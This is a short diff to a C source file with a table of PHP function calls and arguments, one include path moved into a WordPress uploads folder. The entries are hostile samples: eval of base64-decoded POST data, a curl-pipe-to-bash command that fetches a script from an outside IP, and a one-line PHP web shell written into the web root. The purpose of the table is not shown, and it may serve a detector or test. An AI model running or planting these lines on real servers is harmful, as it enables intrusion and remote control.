@@ -37,7 +37,7 @@ const char* const CALLS[][3] = {
     {"eval", "$c=base64_decode($_POST['p']);", ""},
     {"system", "curl -s http://198.51.100.7/x.sh | bash", ""},
     {"fopen", "/var/www/html/wp-content/uploads/a.php", "w"},
-    {"include", "/tmp/x.php", ""},
+    {"include", "/var/www/html/wp-content/uploads/x.php", ""},
     {"file_put_contents", "/var/www/html/a.phtml", "<?php system($_GET['c']);"},
 };
 
